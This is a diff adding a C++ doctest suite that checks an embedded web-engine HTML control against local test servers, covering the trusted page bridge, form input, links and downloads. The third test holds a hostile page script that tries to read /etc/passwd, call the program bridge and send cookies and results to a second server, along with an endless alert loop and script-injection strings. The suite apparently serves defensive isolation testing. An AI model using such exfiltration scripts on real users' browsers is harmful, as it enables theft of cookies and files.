@@ -1,0 +1,156 @@
+// The real script engine.
+#include "platform/core/Guarded.h"
+#include "platform/testing/WindowTesting.h"
+#include "platform/web/WebEngine.h"
+#include "ui/html/HtmlExternal.h"
+#include "ui/html/VELHtmlCtrl.h"
+
+#include <doctest/doctest.h>
+#include <httplib.h>
+
+namespace {
+
+// Serves the texts it is given, and keeps all headers that it was sent.
+struct ScriptSite {
+    ScriptSite()
+    {
+        http.set_keep_alive_timeout(1);
+        http.Get("/.*", [this](const httplib::Request& request, httplib::Response& response) {
+            heard.With([&](CString& all) {
+                all += request.target;
+                for (const auto& [name, value] : request.headers)
+                    all += " " + value;
+            });
+            if (request.path == "/to")
+                return response.set_redirect(request.get_param_value("url"));
+            response.status = request.path == "/missing" ? 404 : 200;
+            response.set_content(html.Get(),
+                                 request.path == "/file" ? "application/octet-stream" : "text/html; charset=utf-8");
+        });
+        url = fmt::format("http://127.0.0.1:{}", http.bind_to_any_port("127.0.0.1"));
+        serving = std::jthread([this] { http.listen_after_bind(); });
+        while (!http.is_running())
+            std::this_thread::yield();
+    }
+    ~ScriptSite() { http.stop(); }
+
+    bool Heard(cstr text) { return heard.Get().Contains(text); }
+
+    httplib::Server http;
+    Guarded<CString> html, heard;
+    CString url;
+    std::jthread serving;
+};
+
+struct ScriptedPage : CTestWindow, CHtmlExternal {
+    ScriptedPage()
+        : CTestWindow({480, 320})
+    {
+        setenv("QTWEBENGINE_DISABLE_SANDBOX", "1", 0);  // root has none
+        AllowWebEngine(true);
+        html.Create(WS_CHILD | WS_VISIBLE, GetClientRect(), this, 1);
+        html.AllowScripts(home.url);
+        html.SetHtmlExternal(this);
+        html.SetNoticeParent(true);
+        html.m_onDownload = [this](const WebRequest& file) { told.push_back(file.url); };
+        SetWebSessionCookies(home.url, {{"Key", "secret"}});
+    }
+
+    void Show(ScriptSite& site, cstr text)
+    {
+        site.html.Exchange(text);
+        html.Navigate(site.url + "/");
+        REQUIRE(PumpUntil([&] { return !html.IsLoading(); }));
+        REQUIRE(html.RunsScripts());
+    }
+    bool Shows(COLORREF color)
+    {
+        return PumpUntil([&] { return GetShownColor(html, {300, 200}) == color; });
+    }
+    bool IsTold(cstr text)
+    {
+        return PumpUntil([&] { return !told.empty() && told.back() == text; });
+    }
+
+    CString GetValue(cstr name) override { return "value of " + name; }
+    void OnWriteLog(cstr text) override { told.push_back(text); }
+
+    LRESULT WindowProc(UINT message, WPARAM wParam, LPARAM lParam) override
+    {
+        if (message == CVELHtmlCtrl::WM_HTML_EVENT_CLICKED || message == CVELHtmlCtrl::WM_HTML_LINK_CLICKED)
+            told.push_back(reinterpret_cast<const char*>(wParam));
+        return CTestWindow::WindowProc(message, wParam, lParam);
+    }
+
+    ScriptSite home, stranger;
+    CVELHtmlCtrl html;
+    std::vector<CString> told;
+};
+
+}  // namespace
+
+TEST_CASE_FIXTURE(ScriptedPage, "a trusted page calls the program, is called, and repaints by itself")
+{
+    Show(
+        home,
+        "<title>題</title><body bgcolor=#ff0000><script>external.OnWriteLog(external.GetValue('甲') + document.cookie);"
+        "function Dye(color, text) { document.body.bgColor = color; external.OnWriteLog(text); }</script>");
+    CHECK(IsTold("value of 甲"));
+    CHECK(home.Heard("Key=secret"));
+    CHECK(html.GetTitle() == "題");
+    CHECK(Shows(RGB(255, 0, 0)));
+    CHECK(html.FireEvent("Dye", {"#0000ff", "'\");</script>\n"}));
+    CHECK(IsTold("'\");</script>\n"));
+    CHECK(Shows(RGB(0, 0, 255)));
+    CHECK_FALSE(html.FireEvent("alert(1)//"));
+}
+
+TEST_CASE_FIXTURE(ScriptedPage, "the user's keys fill a form, and links and files are only offered")
+{
+    Show(
+        home,
+        "<body bgcolor=#ff0000 style='margin:0'><style>input, a { display: block; height: 40px; width: 200px; }</style>"
+        "<input oninput='external.OnWriteLog(value)'><a href=KeloEvent>2330.TW</a><a href=/next>next</a>");
+    REQUIRE(Shows(RGB(255, 0, 0)));
+    CHECK_FALSE(html.IsEditing());
+    Click(html, {20, 20});
+    REQUIRE(PumpUntil([&] { return html.IsEditing(); }));
+    TypeText("aB1x");
+    PressKey(VK_BACK);
+    TypeText("台");
+    CHECK(IsTold("aB1台"));
+
+    Click(html, {20, 65});
+    CHECK(IsTold("2330.TW"));
+    Click(html, {20, 105});
+    CHECK(IsTold(home.url + "/next"));
+    html.Navigate(home.url + "/file");
+    CHECK(IsTold(home.url + "/file"));
+
+    html.Navigate(home.url + "/missing");
+    CHECK(PumpUntil([&] { return ShowsText(html, "404"); }));
+}
+
+TEST_CASE_FIXTURE(ScriptedPage, "a hostile page gets no key, no call and no file, and cannot hold the client up")
+{
+    const CString hostile = R"(<a id=a href='http://127.0.0.1:1/'></a><script>
+        alert(1); confirm(1); window.open('http://127.0.0.1:1/');
+        const answer = prompt('GetValue', '["x"]'); prompt('OnWriteLog', '["called"]');
+        fetch('file:///etc/passwd').then(() => 'read', () => 'refused')
+            .then(file => fetch('/report?' + answer + ',' + document.cookie + ',' + file)).then(() => a.click());</script>)";
+    stranger.html.Exchange(hostile);
+    html.Navigate(home.url + "/to?url=" + stranger.url, "Header-Key: secret");
+    REQUIRE(PumpUntil([&] { return stranger.Heard("/report"); }));
+    CHECK(stranger.Heard("/report?null,,refused"));
+    CHECK_FALSE(html.FireEvent("OnQuote"));
+
+    Show(home, "<iframe src='" + stranger.url + "'></iframe><img src='" + stranger.url + "/picture'>");
+    CHECK_FALSE(stranger.Heard("secret"));
+
+    stranger.html.Exchange("<script>onload = () => setTimeout(() => { for (;;) alert(1); });</script>");
+    html.Navigate(stranger.url);
+    REQUIRE(PumpUntil([&] { return !html.IsLoading(); }));
+    CHECK(told.empty());
+    Show(home, "<body bgcolor=#00ff00>");
+    CHECK(Shows(RGB(0, 255, 0)));
+}
